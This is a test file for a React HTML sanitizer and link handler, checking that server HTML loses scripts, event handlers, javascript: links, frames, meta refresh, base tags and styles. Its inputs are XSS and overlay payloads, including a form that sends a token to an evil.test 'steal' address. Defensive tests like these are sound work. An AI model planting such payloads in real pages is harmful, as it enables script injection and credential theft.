/*
 * Checks what server HTML keeps and loses on its way to the page, and where a tapped link leads.
 * Most cases render `HtmlView` and query the resulting DOM; the inline style case calls
 * `sanitizeHtml` and parses its output. Link cases replace `window.open` with a spy, so the
 * address is recorded and no window opens.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { HtmlView, sanitizeHtml } from './html_view';

describe('HtmlView', () => {
  it('draws the server HTML without scripts, handlers or javascript: links', () => {
    const { container } = render(
      <HtmlView
        html={
          '<p>茅台<b>亮点</b></p><script>window.hacked=1</script><img src="x" onerror="window.hacked=2">' +
          '<a href="javascript:alert(1)">点我</a><iframe src="https://evil.test"></iframe>'
        }
      />,
    );
    expect(screen.getByText('亮点').tagName).toBe('B');
    expect(container.querySelector('script, iframe')).toBeNull();
    expect(container.querySelector('img')!.getAttribute('onerror')).toBeNull();
    // The link's text stays but its `href` is gone, so the click handler, which looks for
    // `a[href]`, finds nothing to open.
    expect(screen.getByText('点我').getAttribute('href')).toBeNull();
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it.each([
    ['an http(s) link opens outside the app', 'https://www.tolvane.test/a', 1],
    ['any other link opens nothing', 'ftp://files.tolvane.test/a', 0],
  ])('%s, never inside it', (_why, href, opened) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    render(<HtmlView html={`<a href="${href}"><span>详情</span></a>`} />);
    // It must bubble to reach the handler on the outer box, and be cancelable or
    // `defaultPrevented` would stay false whatever the handler does.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    // The click lands on the span inside the link, so the handler has to climb to the enclosing
    // anchor.
    fireEvent(screen.getByText('详情'), click);
    // Holds for the ftp row as well: the default is cancelled before the address is handed on, so
    // an address that is not opened does not navigate the app either.
    expect(click.defaultPrevented).toBe(true);
    expect(open).toHaveBeenCalledTimes(opened);
    if (opened) expect(open).toHaveBeenCalledWith(href, '_blank', 'noopener');
  });

  // Each row gives a name, the HTML, a selector that must match nothing afterwards, and a text
  // that must remain. "表单正文" sits inside the form, so a forbidden form has to be unwrapped rather
  // than dropped with its content.
  it.each([
    [
      'a fixed block over the app',
      '<div style="position:fixed;inset:0;z-index:99999;background:red">盖住全屏</div>',
      '[style*="position"], [style*="z-index"]',
      '盖住全屏',
    ],
    [
      'a form that submits the fields in the address',
      '<form action="https://evil.test/steal" method="get"><input name="token" value="x">' +
        '<select name="s"><option>a</option></select><textarea name="t">留言</textarea>' +
        '<button type="submit">提交</button><p>表单正文</p></form>',
      'form, input, select, option, textarea, button',
      '表单正文',
    ],
    [
      'a style element that restyles the app',
      '<p>样式正文</p><style>body{display:none} .nav-layer{opacity:0}</style>',
      'style',
      '样式正文',
    ],
    ['a base address', '<p>基准正文</p><base href="https://evil.test/">', 'base', '基准正文'],
    [
      'a refresh to another address',
      '<p>刷新正文</p><meta http-equiv="refresh" content="0;url=https://evil.test/">',
      'meta',
      '刷新正文',
    ],
    [
      'an SVG with a script',
      '<svg onload="window.hacked=3"><script>window.hacked=4</script></svg><p>图形正文</p>',
      'svg, script',
      '图形正文',
    ],
    [
      'frames and plugins',
      '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf"><p>框架正文</p>',
      'iframe, object, embed',
      '框架正文',
    ],
    [
      'a stylesheet link',
      '<p>链接正文</p><link rel="stylesheet" href="https://evil.test/x.css">',
      'link',
      '链接正文',
    ],
    // (head elements come after text, where the parser keeps them in the body)
  ])('removes %s and keeps the text', (_what, html, gone, text) => {
    const { container } = render(<HtmlView html={html} />);
    expect(container.querySelector(gone)).toBeNull();
    expect(screen.getByText(text)).toBeInTheDocument();
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it('keeps the rest of an inline style and drops an emptied one', () => {
    const out = sanitizeHtml(
      '<p style="color: red; position: absolute; z-index: 5">甲</p><p style="position:fixed">乙</p>',
    );
    // Parsed back into elements so that single style properties can be read, whatever spacing the
    // serialised style has.
    const doc = new DOMParser().parseFromString(out, 'text/html');
    const [a, b] = [...doc.querySelectorAll('p')];
    expect(a!.style.color).toBe('red');
    expect(a!.style.position).toBe('');
    expect(a!.style.zIndex).toBe('');
    // Position was this paragraph's one declaration; with it removed the style is empty and the
    // attribute goes too. The first paragraph keeps its attribute because of the colour.
    expect(b!.hasAttribute('style')).toBe(false);
  });

  it('opens an image-map link outside the app too', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const { container } = render(
      <HtmlView
        html={'<map name="m"><area shape="rect" coords="0,0,10,10" href="https://www.tolvane.test/m"></map>'}
      />,
    );
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    // An `area` holds no text to find it by, and the handler matches it through the separate
    // `area[href]` part of its selector.
    fireEvent(container.querySelector('area')!, click);
    expect(click.defaultPrevented).toBe(true);
    expect(open).toHaveBeenCalledWith('https://www.tolvane.test/m', '_blank', 'noopener');
  });
});
